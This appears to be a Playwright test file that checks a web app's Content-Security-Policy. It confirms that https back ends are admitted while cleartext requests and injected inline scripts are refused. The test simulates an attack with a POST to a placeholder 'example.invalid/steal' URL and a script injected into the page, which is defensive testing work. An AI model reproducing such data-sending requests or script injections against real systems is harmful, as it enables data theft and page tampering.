import { expect, plantSession, test } from './fixtures';
import { top } from './helpers';

// What the page's Content-Security-Policy lets through and what it refuses; every other browser test fails
// on any refusal (fixtures.ts), so the app and its plugins are shown to work under it.

test('the policy is in force on the app page: any https: host is reached, cleartext hosts and injected scripts are refused', async ({
  page,
  backend,
  policyViolations,
}) => {
  await plantSession(page, backend, 'sa01');
  await page.goto('/');
  await expect(top(page)).toHaveAttribute('data-route', '/home', { timeout: 10_000 });
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
  expect(policy).toContain("object-src 'none'");

  const outcome = await page.evaluate(async () => {
    const attempt = async (url: string) => {
      try {
        await fetch(url, { method: 'POST', body: 'x' });
        return 'reached';
      } catch (error) {
        return (error as Error).name;
      }
    };
    // A business unit's back end and storage, named by the unit list at run time: admitted (the name does not
    // resolve, so the fetch fails all the same, without a refusal of the policy).
    const unit = await attempt('https://unit-b.example.invalid/api/user/auth');
    const picture = new Image();
    picture.src = 'https://files.unit-b.example.invalid/a.png';
    // Then what is refused, in this order: a cleartext host, an injected script.
    const cleartext = await attempt('http://example.invalid/steal');
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.head.appendChild(script);
    return { unit, cleartext, injected: (window as { __injected?: boolean }).__injected === true };
  });
  expect(outcome).toEqual({ unit: 'TypeError', cleartext: 'TypeError', injected: false });
  // The refusals come in the order of the attempts: once the last two are in, an earlier one would be too.
  await expect.poll(() => policyViolations.length).toBeGreaterThanOrEqual(2);
  expect(policyViolations.join('\n')).toContain('http://example.invalid/steal');
  expect(policyViolations.join('\n')).not.toContain('unit-b.example.invalid');
  // Refused on purpose: the list is emptied so the fixture's check passes.
  policyViolations.length = 0;
});
